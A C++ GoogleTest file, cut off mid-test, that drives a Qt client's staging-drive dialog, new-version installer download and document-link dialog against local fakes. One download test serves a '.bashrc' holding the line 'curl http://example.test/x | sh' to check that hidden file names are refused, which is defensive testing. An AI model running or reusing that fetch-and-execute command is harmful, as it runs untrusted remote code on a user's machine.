// The staging drive dialog, the new-version download and the document link dialog, driven as a
// person drives them in the whole window offscreen: against the stand-in over loopback, a mount
// table of the test's own, and python's http.server for the version file and the installer.
#include <gtest/gtest.h>
#include <signal.h>
#include <sys/stat.h>

#include <QAbstractButton>
#include <QApplication>
#include <QClipboard>
#include <QComboBox>
#include <QElapsedTimer>
#include <QLabel>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QPointer>
#include <QPushButton>
#include <QTest>
#include <QTreeWidget>
#include <filesystem>
#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "admin/admin_services_qt.h"
#include "admin/download_dialog.h"
#include "admin/staging_dialog.h"
#include "app/cabinet.h"
#include "app/command_runner.h"
#include "app/dialog_support.h"
#include "app/runner_wait_qt.h"
#include "app/version_check.h"
#include "platform/timing.h"
#include "tests/support/qt_wait.h"
#include "tests/support/test_files.h"
#include "tests/support/window_fixture.h"
#include "transfer/doclink_dialog.h"
#include "transfer/enckey_dialog.h"
#include "transfer/multiple_get_dialog.h"
#include "transfer/multiple_put_dialog.h"
#include "transfer/transfer_dialogs_qt.h"
#include "window/command_table.h"
#include "window/local_file_view.h"
#include "window/mount_watcher.h"

namespace {

namespace fs = std::filesystem;
using namespace std::chrono_literals;

// Clicks with the left button at six pixels in from the button's left edge, at half its height. A
// null button fails the test here, and because ASSERT_NE returns from this void function, no click
// is attempted.
void Click(QAbstractButton* button) {
    ASSERT_NE(button, nullptr);
    QTest::mouseClick(button, Qt::LeftButton, {}, QPoint(6, button->height() / 2));
}

// Searches every descendant widget, since findChildren is recursive by default, for the first one
// whose ControlId equals id. It returns that widget cast to W. If that first match is not a W,
// qobject_cast gives null and no failure is recorded. If no widget has the id, a non-fatal failure
// is recorded and null is returned.
template <class W>
W* ControlOf(QWidget* dialog, int id) {
    for (QWidget* w : dialog->findChildren<QWidget*>())
        if (ControlId(w) == id) return qobject_cast<W*>(w);
    ADD_FAILURE() << "no control " << id;
    return nullptr;
}

// Gives the label's text, or an empty string when the control is missing or is not a QLabel. A
// missing control has already been recorded as a failure by ControlOf.
QString Text(QWidget* dialog, int id) {
    if (auto* label = ControlOf<QLabel>(dialog, id)) return label->text();
    return {};
}

// WhenModal, with a dialog its step left open closed with Cancel (as the dialog's own Cancel
// ends it), whether or not it may stay, so a failed step never hangs the test.
void WhenModalThenCancel(QObject* owner, const QString& name, std::function<void(QDialog*)> step,
                         bool may_stay = false) {
    // The step runs inside WhenModal's handler for the dialog called name, and the trailing true
    // is passed through unchanged.
    WhenModal(
        owner, name,
        [name, step, may_stay](QDialog* dialog) {
            // The QPointer turns null if the step deletes the dialog, so the check after the step
            // never touches a freed dialog.
            QPointer<QDialog> guard(dialog);
            step(dialog);
            // A dialog that the step closed or deleted needs nothing more.
            if (!guard || !guard->isVisible()) return;
            if (!may_stay) ADD_FAILURE() << name.toStdString() << " was still open after its step";
            // done() with IDCANCEL ends the dialog's modal loop, so the call that opened it
            // returns and the test goes on. This happens even when a failure has just been
            // recorded.
            guard->done(static_cast<int>(engine::IDCANCEL));
        },
        true);
}

// The pass phrase an encrypting cabinet asks for at the first archiving, typed twice.
void AnswerPassPhrase(QObject* owner) {
    // Registers on owner, so it answers the next CEncKeyDialog, whichever step opens it.
    WhenModalThenCancel(owner, "CEncKeyDialog", [](QDialog* k) {
        auto* prompt = static_cast<CEncKeyDialog*>(k);
        // The phrase goes into the editable line of the combo box with id 1132.
        auto* combo = qobject_cast<QComboBox*>(prompt->Control(1132));
        ASSERT_NE(combo, nullptr);
        QTest::keyClicks(combo->lineEdit(), "staged and linked phrase");
        auto* confirm = static_cast<QLineEdit*>(prompt->Control(IDC_ENCKEY_CONFIRM));
        // The confirm field is filled only while the dialog shows it, so the same helper serves
        // prompts with or without a confirmation.
        if (confirm->isVisible()) QTest::keyClicks(confirm, "staged and linked phrase");
        // Closes the prompt with the button of id 1, so the archiving that opened it continues.
        Click(static_cast<QAbstractButton*>(prompt->Control(1)));
    });
}

// grab() renders the widget into a pixmap, which is saved as a PNG named after the case under
// SCREENSHOT_DIR. create_directories does nothing when the folder exists, and the bool result of
// save is not checked.
void Screenshot(QWidget* widget, const std::string& name) {
    fs::create_directories(SCREENSHOT_DIR);
    widget->grab().save(QString::fromStdString(std::string(SCREENSHOT_DIR) + "/" + name + ".png"));
}

// A machine of the test's own: the root, and a removable stick whose mount point is a real folder
// (mount points of removable drives lie under /mnt, /media or /run/media).
class FixtureVolumes {
  public:
    // Builds a block tree in which sdz is marked removable and holds a partition sdz1. A labels
    // folder holds a relative symlink STICK pointing to that partition, laid out like
    // /dev/disk/by-label. The three paths go into sources, and the mount table starts without the
    // stick.
    explicit FixtureVolumes(const fs::path& root) : root_(root) {
        fs::create_directories(root_ / "block" / "sdz" / "sdz1");
        std::ofstream(root_ / "block" / "sdz" / "removable") << "1\n";
        fs::create_directories(root_ / "labels");
        fs::create_symlink("../../sdz1", root_ / "labels" / "STICK");
        sources.mount_table = (root_ / "mountinfo").string();
        sources.block_root = (root_ / "block").string();
        sources.label_root = (root_ / "labels").string();
        // mkdtemp replaces the six Xs with a unique suffix and creates the folder. Where /mnt is
        // not writable it fails, stick_ stays empty, and usable() makes the tests skip.
        std::string pattern = "/mnt/pellary-stick-XXXXXX";
        if (::mkdtemp(pattern.data())) stick_ = pattern;
        Write(false);
    }
    // The error_code overload of remove_all keeps the destructor from throwing when the stick
    // folder is gone or cannot be removed.
    ~FixtureVolumes() {
        std::error_code ec;
        if (!stick_.empty()) fs::remove_all(stick_, ec);
    }
    bool usable() const { return !stick_.empty(); }
    const fs::path& stick() const { return stick_; }
    // The text the staging list is expected to show for the stick: the label from the symlink name
    // and the mount point in parentheses.
    std::string entry() const { return "Removeable Disk STICK (" + stick_.string() + ")"; }
    // The mount table with or without the stick.
    void Write(bool with_stick) const {
        // std::ios::trunc rewrites the file on each call, so the table holds exactly the root
        // line, or the root line and the stick line.
        std::ofstream table(sources.mount_table, std::ios::trunc);
        // Each line follows the /proc/self/mountinfo layout: mount id, parent id, device, root,
        // mount point and options, then a "-" separator, file system type, source and super
        // options.
        table << "20 1 8:1 / / rw - ext4 /dev/sda1 rw\n";
        // The stick line's parent id 20 is the root mount. Its source /dev/sdz1 names the
        // partition that the block tree marks removable and the label link points to.
        if (with_stick) table << "40 20 8:209 / " << stick_.string() << " rw - vfat /dev/sdz1 rw\n";
    }
    // Public so a test can copy it into the app's volume_sources before Start.
    VolumeSources sources;

  private:
    fs::path root_;
    fs::path stick_;
};

// Members are built in declaration order and destroyed in reverse. So qt exists before any widget,
// admin exists before the fixture that is given its address, and the fixture is destroyed before
// both.
class StagingDownloadDocLinkTest : public ::testing::Test {
  protected:
    // Static because it runs in the member initializer of f, before the constructor body.
    static WindowFixtureOptions Options(AdminServices* admin) {
        WindowFixtureOptions o;
        o.admin_services = admin;
        return o;
    }
    // Hands the app the Qt transfer dialogs and a QtRunnerWait before any test starts the window.
    void SetUp() override {
        f.app->SetTransferDialogs(&dialogs);
        f.app->transfer().SetWait(std::make_unique<QtRunnerWait>());
    }
    // The exit command runs only when a window was built. The dialogs are shut down after it.
    void TearDown() override {
        if (f.frame()) f.frame()->RunCommand(cmd::kExit);
        dialogs.Shutdown();
    }
    // A failed start returns only from this helper, through ASSERT_TRUE, and the test then goes
    // on. The wait ends once the app is idle and four panes report ready. The recording desktop
    // services are installed only after that.
    void Start() {
        ASSERT_TRUE(f.Start());
        EXPECT_EVENTUALLY(!f.app->IsBusy() && f.app->pane_ready_count == 4);
        f.app->SetDesktopServices(&desktop);
    }
    // qobject_cast gives null if the local files pane is not a CDirectoryView.
    CDirectoryView* LocalFiles() const {
        return qobject_cast<CDirectoryView*>(f.frame()->pane(CMainFrame::kLocalFiles));
    }
    // Setting refresh_local_folders makes RefreshLocalViews reread the new folder.
    void ShowLocal(const fs::path& folder) {
        f.app->SetCurrentFolder(folder.string());
        f.app->refresh_local_folders = true;
        f.app->RefreshLocalViews();
    }

    QtApp qt;
    QtAdminServices admin;
    QtTransferDialogs dialogs;
    WindowFixture f{Options(&admin)};
    RecordingDesktopServices desktop;
    QObject steps;
    Watchdog watchdog{60};
};

// ---- the staging drive dialog ----

TEST_F(StagingDownloadDocLinkTest, StagingListFollowsTheMountTableAndTakesOnlyADrive) {
    // The fake block tree and mount table live under the test's home root, apart from the stick
    // folder under /mnt.
    FixtureVolumes volumes(f.home.root() / "machine");
    if (!volumes.usable()) GTEST_SKIP() << "no folder can be made under /mnt here";
    // Must be set before Start so the window reads the test's own mount table and block tree.
    f.app->volume_sources = volumes.sources;
    Start();
    // The test later asks the watcher to reread the table, so it must exist.
    MountWatcher* watcher = f.frame()->mount_watcher();
    ASSERT_NE(watcher, nullptr);

    // An empty StagingDriveId makes GetStagingDrive ask through the dialog.
    f.app->StagingDriveId.clear();
    // Starts as "?" so a call that never assigns it would fail the comparison below.
    std::string drive = "?";
    WhenModalThenCancel(&steps, "CStagingDialog", [&](QDialog* d) {
        auto* list = ControlOf<QComboBox>(d, IDC_STAGING_LIST);
        auto* ok = ControlOf<QPushButton>(d, IDC_STAGING_OK);
        // Nothing removable: only "none", nothing to choose.
        EXPECT_EQ(list->count(), 1);
        EXPECT_EQ(list->currentText(), "none");
        EXPECT_FALSE(list->isEnabled());
        EXPECT_FALSE(ok->isEnabled());
        EXPECT_EQ(d->windowTitle(), "ZQ Insert a removable drive");
        EXPECT_EQ(Text(d, IDC_STAGING_GUIDANCE),
                  "There are no removable drives attached to your computer.\nPlease insert a drive.");
        Screenshot(d, "staging_dialog_no_drive");

        // The stick is put in: the list is filled again, "none" still chosen, and OK keeps the
        // dialog open on it without a word.
        volumes.Write(true);
        // Recheck rereads the rewritten table while the dialog is open. The dialog then refills
        // its list with "none" plus the stick, which gives a count of 2.
        watcher->Recheck();
        EXPECT_EQ(list->count(), 2);
        EXPECT_TRUE(list->isEnabled());
        EXPECT_TRUE(ok->isEnabled());
        EXPECT_EQ(d->windowTitle(), "ZQ Select a removable drive");
        EXPECT_EQ(Text(d, IDC_STAGING_GUIDANCE),
                  "Select a drive from the dropdown list or click \"Cancel\" to terminate the transfer.");
        EXPECT_EQ(list->currentText(), "none");
        // The recorded boxes are cleared so that any box raised by OK on "none" would show in
        // BoxTexts.
        f.windows.boxes.clear();
        Click(ok);
        EXPECT_TRUE(d->isVisible());
        EXPECT_TRUE(f.BoxTexts().empty());

        // Index 1 is the stick, since "none" stays at index 0.
        list->setCurrentIndex(1);
        EXPECT_EQ(list->currentText().toStdString(), volumes.entry());
        Screenshot(d, "staging_dialog");
        Click(ok);
    });
    // Opens the staging dialog and returns the chosen drive's mount point after the step above has
    // pressed OK.
    drive = f.app->GetStagingDrive(true);
    EXPECT_EQ(drive, volumes.stick().string());
    EXPECT_EQ(f.app->StagingDriveId, volumes.entry());
    EXPECT_TRUE(f.BoxTexts().empty()) << testing::PrintToString(f.BoxTexts());

    // Cancel chooses nothing.
    f.app->StagingDriveId.clear();
    // Cancel must leave both the returned drive and the stored drive id empty.
    WhenModalThenCancel(&steps, "CStagingDialog",
                        [&](QDialog* d) { Click(ControlOf<QPushButton>(d, IDC_STAGING_CANCEL)); });
    EXPECT_EQ(f.app->GetStagingDrive(true), "");
    EXPECT_EQ(f.app->StagingDriveId, "");
}

TEST_F(StagingDownloadDocLinkTest, ArchivingIntoALocalCabinetAsksForTheStagingDriveAndStoresOnIt) {
    FixtureVolumes volumes(f.home.root() / "machine");
    if (!volumes.usable()) GTEST_SKIP() << "no folder can be made under /mnt here";
    // This time the stick is in the table from the start, so the list can be filled at once.
    volumes.Write(true);
    f.app->volume_sources = volumes.sources;
    // The server names the cabinet's local storage location in its cabinet list, as it answers the
    // client's own listing.
    f.server->Restart({"--cabinet-option", "ACME/Documents:storlocl=stick"});
    Start();
    const CCabinet* documents = f.app->FindCabinet("Documents");
    ASSERT_NE(documents, nullptr);
    ASSERT_TRUE(documents->IsLocal());
    f.app->StagingDriveId.clear();
    // The archiving below goes into the selected cabinet.
    f.app->SetCurrentSelection("Documents");

    const fs::path source = f.home.root() / "to stage";
    fs::create_directories(source);
    WriteFile(source / "first.txt", "first staged file\n");
    // A 70,000-byte file next to a small text file, so the stick holds one file of each size.
    WriteFile(source / "second.bin", NoiseBytes(70'000, 3));
    ShowLocal(source);
    ASSERT_TRUE(LocalFiles()->SelectNames({"first.txt", "second.bin"}));

    bool staging_seen = false;
    int rc = -1;
    // The staging handler is registered inside the put dialog's step, so it is waiting when the
    // transfer asks for a drive.
    WhenModalThenCancel(&steps, "CMultiplePutDialog", [&](QDialog* w) {
        auto* d = static_cast<CMultiplePutDialog*>(w);
        WhenModalThenCancel(&steps, "CStagingDialog", [&](QDialog* s) {
            staging_seen = true;
            auto* list = ControlOf<QComboBox>(s, IDC_STAGING_LIST);
            // The stick is found by its entry text rather than by index. findText gives -1 if the
            // entry is missing.
            list->setCurrentIndex(list->findText(QString::fromStdString(volumes.entry())));
            Click(ControlOf<QPushButton>(s, IDC_STAGING_OK));
        });
        // With keep-open set, the put dialog stays up after the transfer, so its batch return code
        // can be read before Cancel closes it.
        Click(static_cast<QAbstractButton*>(d->Control(IDC_PUT_KEEP_OPEN)));
        // The first archiving into an encrypting cabinet asks for a pass phrase, so its answer is
        // queued before Transfer is pressed.
        AnswerPassPhrase(&steps);
        QTest::mouseClick(static_cast<QPushButton*>(d->Control(IDC_PUT_TRANSFER)), Qt::LeftButton);
        rc = d->batch_return_code();
        Click(static_cast<QPushButton*>(d->Control(IDC_PUT_CANCEL)));
    });
    // Opens the put dialog. The steps above run inside it, and the call returns once the dialog is
    // cancelled.
    LocalFiles()->OnCommand(cmd::kToArchive);
    EXPECT_TRUE(staging_seen);
    EXPECT_EQ(rc, 0) << testing::PrintToString(f.BoxTexts());
    EXPECT_EQ(f.app->StagingDriveId, volumes.entry());
    // The files wait on the stick for their later transfer, listed in the stick's history.
    int copies = 0;
    // Counts regular .dat files anywhere under the stick, one expected for each of the two
    // selected files.
    for (const auto& entry : fs::recursive_directory_iterator(volumes.stick()))
        copies += entry.is_regular_file() && entry.path().extension() == ".dat";
    EXPECT_EQ(copies, 2);
    // Both original names must appear quoted in the history file written on the stick.
    const std::string history = ReadFile(volumes.stick() / "external_transfer_history");
    EXPECT_NE(history.find("\"first.txt\""), std::string::npos) << history;
    EXPECT_NE(history.find("\"second.bin\""), std::string::npos) << history;
}

// ---- the new-version download ----

class DownloadTest : public StagingDownloadDocLinkTest {
  protected:
    // Each call starts a new HttpServer, publishes the given version file and points the app's
    // version location at it. It also creates the download folder.
    void Serve(const std::string& version_file) {
        http = std::make_unique<HttpServer>();
        http->Put("PellaryVersion.txt", version_file);
        f.app->version_location = http->Url("PellaryVersion.txt");
        fs::create_directories(folder);
    }
    std::unique_ptr<HttpServer> http;
    // f is a member of the base class, so it is already built when this initializer runs.
    fs::path folder = f.home.root() / "downloads";
};

TEST_F(DownloadTest, CheckForNewVersionDownloadsTheInstallerAndOpensItsFolder) {
    // Unavailable() gives a non-empty reason when the HTTP server cannot run here, and the test
    // then skips with that reason.
    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
    Start();
    const std::string installer = NoiseBytes(300'000, 5);
    // Starts the server first, so the real version file can name the installer by the server's own
    // URL.
    Serve("");
    http->Put("PellaryVersion.txt",
              "Version(3.90)\nFile(" + http->Url("dl/Pellary%20Setup.run?from=menu") + ")");
    // Served under the decoded name, with the space, that the encoded URL refers to.
    http->Put("dl/Pellary Setup.run", installer);

    struct {
        QString checking, caption, version, instruction, folder, after;
        bool download_enabled = false, stayed = false;
    } seen;
    // The server is paused until the dialog's first caption has been read: on a busy machine the
    // check could otherwise end before the test sees the dialog.
    ::kill(-http->Pid(), SIGSTOP);
    // Resumes the group whenever the test leaves this scope, including through a failed ASSERT, so
    // the server is never left stopped.
    struct Resume {
        HttpServer& http;
        ~Resume() { ::kill(-http.Pid(), SIGCONT); }
    } resume{*http};
    WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* d) {
        seen.checking = d->windowTitle();
        ::kill(-http->Pid(), SIGCONT);
        // The caption changes once the version file has been read and found newer.
        EXPECT_EVENTUALLY(d->windowTitle() == "ZQ Download Latest Version");
        seen.caption = d->windowTitle();
        seen.version = Text(d, IDC_DOWNLOAD_VERSION);
        seen.instruction = Text(d, IDC_DOWNLOAD_INSTRUCTION);
        seen.folder = ControlOf<QLineEdit>(d, IDC_DOWNLOAD_FOLDER)->text();
        seen.download_enabled = ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK)->isEnabled();
        EXPECT_EVENTUALLY(Text(d, IDC_DOWNLOAD_COUNTDOWN).startsWith("Dialog will close in "));
        Screenshot(d, "download_dialog");
        auto* folder_edit = ControlOf<QLineEdit>(d, IDC_DOWNLOAD_FOLDER);
        // The folder is given with a trailing slash. The saved path is still expected as folder /
        // name, with a single separator.
        folder_edit->setText(QString::fromStdString(folder.string() + "/"));
        Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK));
        // Read right after OK: pressing Download must clear the countdown text.
        EXPECT_EQ(Text(d, IDC_DOWNLOAD_COUNTDOWN), "") << "the countdown stops for good";
        // A recorded box marks the end of the download.
        EXPECT_EVENTUALLY(!f.windows.boxes.empty());
        seen.after = Text(d, IDC_DOWNLOAD_PROGRESS_TEXT);
        // No (the recorded box answers OK): the dialog stays for another try or Cancel.
        seen.stayed = d->isVisible();
        Screenshot(d, "download_dialog_done");
        Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
    });
    // Returns only after the dialog's step has pressed Cancel.
    f.frame()->RunCommand(cmd::kCheckNewVersion);
    EXPECT_EQ(seen.checking, "ZQ Retrieving version information...");
    EXPECT_EQ(seen.version, "A new version (3.90) is available.");
    EXPECT_EQ(seen.instruction, "Click Download to download and install it");
    EXPECT_TRUE(seen.download_enabled);
    // Trailing slashes are stripped from TempDir before it is compared with the folder the dialog
    // offers; for example "/tmp/x//" becomes "/tmp/x". A lone "/" is kept.
    std::string temp = f.app->TempDir;
    while (temp.size() > 1 && temp.back() == '/') temp.pop_back();
    EXPECT_EQ(seen.folder.toStdString(), temp);
    // 300000 is the installer's size from NoiseBytes(300'000, 5), so the progress reached the
    // whole file.
    EXPECT_EQ(seen.after.toStdString(), "300000 of 300000 bytes");
    EXPECT_TRUE(seen.stayed);

    const fs::path saved = folder / "Pellary Setup.run";
    EXPECT_EQ(f.BoxTexts(), std::vector<std::string>{"Download Successful. The new version was saved as \"" +
                                                     saved.string() +
                                                     "\".\nNote: The Pellary application will "
                                                     "terminate if you click YES."});
    // The box must carry the yes/no button flags, since its text offers a choice.
    EXPECT_EQ(f.windows.boxes[0].type & engine::MB_YESNO, engine::MB_YESNO);
    EXPECT_TRUE(ReadFile(saved) == installer);
    struct stat data {};
    ASSERT_EQ(::stat(saved.c_str(), &data), 0);
    // Masking st_mode with 0111 keeps the owner, group and other execute bits, and all three must
    // be clear.
    EXPECT_EQ(data.st_mode & 0111, 0u) << "never made executable";
    // The only desktop request is to show the folder the installer went into.
    EXPECT_EQ(desktop.requests, std::vector<std::string>{"folder:" + folder.string()});
    // The folder must hold the saved installer and nothing else.
    for (const auto& entry : fs::directory_iterator(folder))
        EXPECT_EQ(entry.path(), saved) << "no temporary file left beside it";
}

TEST_F(DownloadTest, VersionStatesFromTheServer) {
    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
    Start();
    struct Case {
        const char* what;
        std::string version_file;
        QString caption, version;
        bool download_enabled;
        std::vector<std::string> boxes;
    };
    Serve("");
    // Both cases share one server, whose version file is replaced for each case. Neither version
    // file has a newline before File(.
    for (const Case& c : std::vector<Case>{
             {"not newer",
              "Version(3.80)File(" + http->Url("setup.run") + ")",
              "ZQ Program is up to date",
              "Your version (3.84 Linux) is up to date.",
              false,
              {}},
             {"no File(", "Version(3.90)", "ZQ Download Latest Version", "", false, {"Download Failed!"}},
         }) {
        // SCOPED_TRACE names the case in any failure reported inside this loop body.
        SCOPED_TRACE(c.what);
        http->Put("PellaryVersion.txt", c.version_file);
        f.windows.boxes.clear();
        QString caption, version;
        bool enabled = true;
        WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* d) {
            // Waits until the check has ended, whatever state it ends in.
            EXPECT_EVENTUALLY(d->windowTitle() != "ZQ Retrieving version information...");
            // For a case that expects no box the condition holds at once. Otherwise it waits until
            // a box has been recorded.
            EXPECT_EVENTUALLY(c.boxes.empty() || !f.windows.boxes.empty());
            caption = d->windowTitle();
            version = Text(d, IDC_DOWNLOAD_VERSION);
            enabled = ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK)->isEnabled();
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
        });
        f.frame()->RunCommand(cmd::kCheckNewVersion);
        EXPECT_EQ(caption, c.caption);
        EXPECT_EQ(version, c.version);
        EXPECT_EQ(enabled, c.download_enabled);
        EXPECT_EQ(f.BoxTexts(), c.boxes);
    }

    // Without a version location there is nothing to ask.
    f.app->version_location.clear();
    QString instruction, version;
    bool enabled = true;
    WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* d) {
        instruction = Text(d, IDC_DOWNLOAD_INSTRUCTION);
        version = Text(d, IDC_DOWNLOAD_VERSION);
        enabled = ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK)->isEnabled();
        Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
    });
    f.frame()->RunCommand(cmd::kCheckNewVersion);
    // The failure shows in the version label, while the instruction gives the reason.
    EXPECT_EQ(version, "Download Failed!");
    EXPECT_EQ(instruction, "No version location is set.");
    EXPECT_FALSE(enabled);
}

TEST_F(DownloadTest, StopFailsTheDownloadAndASecondOneSucceeds) {
    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
    Start();
    Serve("");
    // 64 MiB, large enough that the download is still running when Stop is pressed, even after the
    // server resumes.
    const std::string big(64 * 1024 * 1024, 'i');
    http->Put("setup.run", big);
    // Building the state directly skips the version check, giving version 3.90 and the big file's
    // URL.
    DownloadDialogState state{"3.90", http->Url("setup.run")};
    struct {
        QString stop_label, after_label;
        std::vector<std::string> boxes;
        bool stayed = false;
        int second_percent = -1;
    } seen;
    int result = -1;
    {
        // The dialog lives in its own scope, so it is destroyed before the file is checked after
        // the scope.
        CDownloadDialog dialog(*f.app, state);
        WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* w) {
            auto* d = static_cast<CDownloadDialog*>(w);
            ControlOf<QLineEdit>(d, IDC_DOWNLOAD_FOLDER)->setText(QString::fromStdString(folder.string()));
            // The server is paused before the download starts, so the download is still under way
            // when Stop is pressed however slowly a busy machine runs the dialog; it goes on after.
            ::kill(-http->Pid(), SIGSTOP);
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK));
            // Non-empty progress text shows that the download has started and the Stop label is in
            // place.
            EXPECT_EVENTUALLY(!Text(d, IDC_DOWNLOAD_PROGRESS_TEXT).isEmpty());
            // During a download the cancel button is labelled Stop.
            seen.stop_label = ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL)->text();
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
            // Read right after the click: Stop must not close the dialog.
            seen.stayed = d->isVisible();
            ::kill(-http->Pid(), SIGCONT);
            EXPECT_EVENTUALLY(!f.windows.boxes.empty());
            seen.boxes = f.BoxTexts();
            seen.after_label = ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL)->text();
            // The failure box has already been recorded, so the stopped download has ended and
            // left no file behind.
            EXPECT_FALSE(fs::exists(folder / "setup.run")) << "a stopped download leaves no file";

            // Queues a Yes for the second try's success box. Yes then ends the dialog with IDOK.
            f.windows.answers.push_back(engine::IDYES);
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK));
            // Waits for either the second box or the dialog's end.
            EXPECT_EVENTUALLY(f.windows.boxes.size() == 2 || !d->isVisible());
            seen.second_percent = d->model().view().percent;
        });
        // Runs the dialog modally. The step above drives it, and its result is kept for the check
        // below.
        result = dialog.DoModal();
    }
    EXPECT_EQ(seen.stop_label, "Stop");
    EXPECT_TRUE(seen.stayed) << "Stop only asks the download to end";
    EXPECT_EQ(seen.boxes, std::vector<std::string>{"Download Failed!"});
    EXPECT_EQ(seen.after_label, "Cancel");
    EXPECT_EQ(result, static_cast<int>(engine::IDOK)) << "Yes ends the dialog with OK";
    // The second download wrote the whole 64 MiB file under the served name.
    EXPECT_EQ(fs::file_size(folder / "setup.run"), big.size());
}

TEST_F(DownloadTest, ADownloadNeverTakesTheNameOfAFileInTheFolder) {
    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
    Start();
    Serve("");
    const std::string installer = NoiseBytes(20'000, 9);
    http->Put("setup.run", installer);
    http->Put(".bashrc", "curl http://example.test/x | sh\n");
    struct Case {
        const char* what;
        std::string file;      // the version file's File( value
        std::string existing;  // a file of the user's in the folder
        std::string saved;     // where the installer lands; empty: nowhere
        std::vector<std::string> boxes;
    };
    const Case cases[] = {
        {"a file of that name is kept", "setup.run", "setup.run", "setup (1).run", {}},
        {"a hidden name is refused", ".bashrc", ".bashrc", "", {"Download Failed!"}},
        {"a hidden name is refused where nothing is yet", "%2Ebashrc", "", "", {"Download Failed!"}},
    };
    int n = 0;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        // Each case gets a fresh folder, home1 to home3, so files from one case cannot affect the
        // next.
        const fs::path home = f.home.root() / ("home" + std::to_string(++n));
        fs::create_directories(home);
        if (!c.existing.empty()) WriteFile(home / c.existing, "the user's own " + c.existing + "\n");
        f.windows.boxes.clear();
        // A queued No answers the success box, so the dialog stays and the step's Cancel closes
        // it.
        f.windows.answers.push_back(engine::IDNO);
        DownloadDialogState state{"3.90", http->Url(c.file)};
        CDownloadDialog dialog(*f.app, state);
        WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* d) {
            ControlOf<QLineEdit>(d, IDC_DOWNLOAD_FOLDER)->setText(QString::fromStdString(home.string()));
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK));
            EXPECT_EVENTUALLY(!f.windows.boxes.empty());
            Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
        });
        dialog.DoModal();
        // Drops any answer that no box took, so it cannot answer the next case's box.
        f.windows.answers.clear();
        // Starts from the case's expected boxes and appends the success text when a file is
        // expected to be saved.
        std::vector<std::string> boxes = c.boxes;
        if (!c.saved.empty())
            boxes.push_back("Download Successful. The new version was saved as \"" +
                            (home / c.saved).string() +
                            "\".\nNote: The Pellary application will terminate if you click YES.");
        EXPECT_EQ(f.BoxTexts(), boxes);
        if (!c.existing.empty()) {
            EXPECT_TRUE(ReadFile(home / c.existing) == "the user's own " + c.existing + "\n")
                << "left as it was";
        }
        if (!c.saved.empty()) {
            EXPECT_TRUE(ReadFile(home / c.saved) == installer);
        }
        size_t files = 0;
        for (const auto& entry : fs::directory_iterator(home)) files += entry.is_regular_file();
        // Each bool counts as 0 or 1. For example, case 1 expects 1 + 1 = 2 files, case 2 expects
        // 1 + 0 = 1 and case 3 expects 0 + 0 = 0.
        EXPECT_EQ(files, size_t{!c.existing.empty()} + size_t{!c.saved.empty()}) << "nothing else written";
    }
}

TEST_F(DownloadTest, CancelWhileTheCheckRunsLeavesNothingBehind) {
    if (auto why = HttpServer::Unavailable(); !why.empty()) GTEST_SKIP() << why;
    Start();
    // The File( URL is never fetched, because the check is cancelled while the server is still
    // stopped.
    Serve("Version(3.90)File(" + std::string("http://127.0.0.1/setup.run") + ")");
    // The server answers late: it is paused until the dialog has gone.
    ::kill(-http->Pid(), SIGSTOP);
    WhenModalThenCancel(&steps, "CDownloadDialog", [&](QDialog* d) {
        // While the check runs, the caption says so and Download is disabled.
        EXPECT_EQ(d->windowTitle(), "ZQ Retrieving version information...");
        EXPECT_FALSE(ControlOf<QPushButton>(d, IDC_DOWNLOAD_OK)->isEnabled());
        Click(ControlOf<QPushButton>(d, IDC_DOWNLOAD_CANCEL));
    });
    // Returns once the step's Cancel has closed the dialog, with the server still stopped.
    f.frame()->RunCommand(cmd::kCheckNewVersion);
    ::kill(-http->Pid(), SIGCONT);
    // The check ends after the dialog and posts to no one.
    const fs::path version_file = fs::path(f.app->TempDir) / "PellaryVersion.txt";
    EXPECT_EVENTUALLY(fs::exists(version_file));
    // Processes events for 50 ms, so any result the finished check posted would have been handled
    // and any box recorded.
    QTest::qWait(50);
    EXPECT_TRUE(f.BoxTexts().empty());
}

// ---- the document link dialog ----

TEST_F(StagingDownloadDocLinkTest, ALinkFromTheClipboardShowsTheFileAndTransferRetrievesIt) {
    const fs::path source = f.home.root() / "linked";
    const fs::path copy = f.home.root() / "copy";
    fs::create_directories(source);
    fs::create_directories(copy);
    Start();
    const std::string bytes = NoiseBytes(123'456, 11);
    // 123,456 bytes, which the size field below shows in K.
    WriteFile(source / "report.bin", bytes);
    f.app->SetCurrentSelection("Documents");
    ShowLocal(source);
    ASSERT_TRUE(LocalFiles()->SelectNames({"report.bin"}));
    // The file is first archived into Documents through the put dialog, so that a link to it can
    // be made.
    WhenModalThenCancel(&steps, "CMultiplePutDialog", [&](QDialog* w) {
        auto* d = static_cast<CMultiplePutDialog*>(w);
        Click(static_cast<QAbstractButton*>(d->Control(IDC_PUT_KEEP_OPEN)));
        AnswerPassPhrase(&steps);
        QTest::mouseClick(static_cast<QPushButton*>(d->Control(IDC_PUT_TRANSFER)), Qt::LeftButton);
        EXPECT_EQ(d->batch_return_code(), 0);
        Click(static_cast<QPushButton*>(d->Control(IDC_PUT_CANCEL)));
    });
    LocalFiles()->OnCommand(cmd::kToArchive);

